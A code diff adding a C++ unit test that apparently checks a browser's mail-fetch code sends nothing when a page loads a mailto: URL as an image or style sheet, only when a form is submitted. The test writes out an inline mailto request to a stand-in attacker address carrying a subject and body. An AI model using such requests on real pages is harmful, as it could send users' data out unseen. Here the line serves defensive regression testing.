@@ -151,6 +151,30 @@ TEST_F(MailFetchTest, AFormArrivesAsOneMessageWithItsFieldsInThePagesCharset) {
     EXPECT_NE(mail.find("%me@example.org>\r\n"), std::string::npos) << mail;
 }
 
+// A mailto: URL that a page loads as a picture, a style sheet or a plug-in's stream (inline)
+// sends nothing: only a submitted form goes to the server.
+TEST_F(MailFetchTest, OnlyASubmittedFormIsSentAsMail) {
+    TempFolder folder;
+    LoopbackServer server({"/usr/bin/python3", SourceDir() + "/tests/net/oracles/smtp_server.py", folder.Path()});
+    ASSERT_NE(server.Port(), 0) << "the mail server did not start (python3-aiosmtpd, scripts/install-deps)";
+    char address[] = "me@example.org";
+    std::string host = "127.0.0.1:" + std::to_string(server.Port());
+    Preferences::sEmailAddress = address;
+    Preferences::sSMTPHost = host.data();
+    {
+        RecordingListener listener;
+        CURL url("mailto:attacker@evil.example?subject=from-an-image&body=image-body");
+        ASSERT_TRUE(GlobalDownloadManager::Add(url, nullptr, &listener, nullptr, 0, true));
+        ASSERT_TRUE(PumpUntil([&] { return listener.gone; }, 2000000));
+    }
+    // The control: a form is sent, and it is the only message the server got.
+    RecordingListener form;
+    Submit("mailto:friend@example.org", "a=b", "text/plain", form);
+    const std::string mail = Received(folder.Path());
+    EXPECT_EQ(mail.rfind("MAIL FROM: me@example.org\r\nRCPT TO: friend@example.org\r\n", 0), 0u) << mail;
+    EXPECT_FALSE(std::filesystem::exists(folder.Path() + "/2.eml"));
+}
+
 TEST_F(MailFetchTest, WithoutAnAddressOrAServerTheErrorPageSaysWhichIsMissing) {
     char address[] = "me@example.org";
     char empty[] = "";
